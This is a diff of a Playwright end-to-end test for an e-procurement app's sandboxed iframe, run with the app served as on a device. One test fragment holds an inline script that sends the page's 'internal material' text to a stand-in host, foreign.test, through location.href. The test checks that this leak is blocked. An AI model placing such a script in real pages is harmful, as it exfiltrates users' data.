@@ -1,15 +1,23 @@
-import { readFileSync } from 'node:fs';
-import type { Route } from '@playwright/test';
+import { existsSync, readFileSync } from 'node:fs';
+import path from 'node:path';
+import type { Page, Route } from '@playwright/test';
 import config from '../playwright.config.ts';
-import { allowOpenRoute, approver, expect, openRoute, signIn, test } from './fixtures';
+import { withPolicyMeta } from '../src/app_policy.ts';
+import { allowOpenRoute, approver, expect, openRoute, screenOf, SCREENSHOTS, signIn, test } from './fixtures';
 
 // This Chromium's renderer crashes when a sandboxed srcdoc frame's child frame is split off to a
-// process of its own; the device's web view keeps a page's frames in one process.
+// process of its own; the device's web view keeps a page's frames in one process. The device-like
+// page below reaches the test server on this machine, which a phone's server is not: the browser's
+// guard for pages that reach the local network stays out of it.
 const launch = config.use!.launchOptions!;
 test.use({
   launchOptions: {
     ...launch,
-    args: [...launch.args!, '--disable-site-isolation-trials', '--disable-features=site-per-process,IsolateOrigins'],
+    args: [
+      ...launch.args!,
+      '--disable-site-isolation-trials',
+      '--disable-features=site-per-process,IsolateOrigins,LocalNetworkAccessChecks',
+    ],
   },
 });
 
@@ -61,6 +69,87 @@ test.describe('server HTML shown from a string', () => {
     await expect(x).toHaveText('邀请书');
     // (the test's own start script marks every frame's address with its query)
     expect((await (await page.locator('.screen-top iframe').elementHandle())!.contentFrame())!.url()).toMatch(/^about:srcdoc(\?|$)/);
+    expect(reached).toEqual([]);
+  });
+});
+
+test.describe('the app as a device runs it: its own files, no header, the server at another origin', () => {
+  const DIST = path.join(import.meta.dirname, '..', 'dist');
+  const DEVICE = 'https://localhost';
+  const TYPES: Record<string, string> = {
+    '.html': 'text/html; charset=utf-8',
+    '.js': 'text/javascript',
+    '.css': 'text/css',
+    '.png': 'image/png',
+    '.svg': 'image/svg+xml',
+    '.json': 'application/json',
+  };
+
+  /** The web view serves the built files itself, without any header; `index.html` carries what the device build writes into it. */
+  async function serveAsDevice(page: Page, serverOrigin: string, policy: (html: string) => string) {
+    const { rsaPublicKey } = (await (await page.request.get(`${serverOrigin}/config.json`)).json()) as { rsaPublicKey: string };
+    await page.route(`${DEVICE}/**`, (route) => {
+      const name = new URL(route.request().url()).pathname;
+      if (name === '/config.json') return route.fulfill({ json: { baseUrl: serverOrigin, rsaPublicKey } });
+      const file = path.join(DIST, name === '/' ? 'index.html' : name);
+      if (!file.startsWith(DIST) || !existsSync(file)) return route.fulfill({ status: 404 });
+      const type = TYPES[path.extname(file)] ?? 'application/octet-stream';
+      return route.fulfill({
+        contentType: type,
+        body: file.endsWith('index.html') ? policy(readFileSync(file, 'utf8')) : readFileSync(file),
+      });
+    });
+  }
+
+  /** Opens the app on its first run and answers the privacy question. */
+  async function openOnDevice(page: Page) {
+    await page.goto(`${DEVICE}/?e2e=1`);
+    await page.getByRole('button', { name: /^同\s*意$/ }).click();
+  }
+
+  async function signInOnDevice(page: Page) {
+    await page.getByPlaceholder('账号').fill(approver.username);
+    await page.getByPlaceholder('密码', { exact: true }).fill(approver.password);
+    await page.getByRole('button', { name: /^登\s*录$/ }).click();
+    await page.locator('.home-page').waitFor();
+  }
+
+  /** A fragment whose script marks it, then (when `leak`) takes its own frame to another host, the text it shows in the address. */
+  const fragment = (leak: boolean) =>
+    '<p id="x">内部资料</p><script>document.getElementById("x").dataset.ran = "yes";' +
+    (leak ? 'location.href = "https://foreign.test/leak?" + encodeURIComponent(document.getElementById("x").textContent)' : '') +
+    '</script>';
+
+  test('the login, the user agreement from the server and a shown fragment work; a fragment cannot take its frame away', async ({
+    page,
+    baseURL,
+  }) => {
+    const serverOrigin = new URL(baseURL!).origin;
+    const reached: string[] = [];
+    await page.route('https://foreign.test/**', (route) => {
+      reached.push(route.request().url());
+      return route.fulfill({ contentType: 'text/html', body: '<p>外部</p>' });
+    });
+    await serveAsDevice(page, serverOrigin, (html) => withPolicyMeta(html, serverOrigin));
+    await openOnDevice(page);
+    // the server's page, framed by the app at its device origin
+    await page.getByText('《用户协议》').click();
+    const agreement = screenOf(page, '/user_protocol').frameLocator('iframe');
+    await expect(agreement.getByRole('heading', { name: 'Tarnvik电子采购平台用户协议' })).toBeVisible();
+    await page.screenshot({ path: `${SCREENSHOTS}/device-user-agreement.png` });
+    await screenOf(page, '/user_protocol').getByRole('button', { name: '返回' }).click();
+    await signInOnDevice(page);
+    expect(page.url()).toMatch(/^https:\/\/localhost\//);
+
+    await openRoute(page, '/invite_detail', { content: fragment(false) });
+    const frame = page.frameLocator('.screen-top iframe');
+    await expect(frame.locator('#x')).toHaveAttribute('data-ran', 'yes');
+    await expect(frame.locator('#x')).toHaveText('内部资料');
+    await page.screenshot({ path: `${SCREENSHOTS}/device-fragment.png` });
+    await page.locator('.screen-top').getByRole('button', { name: '返回' }).click();
+    await openRoute(page, '/invite_detail', { content: fragment(true) });
+    // the navigation would have left by now
+    await page.waitForTimeout(1500);
     expect(reached).toEqual([]);
   });
 });
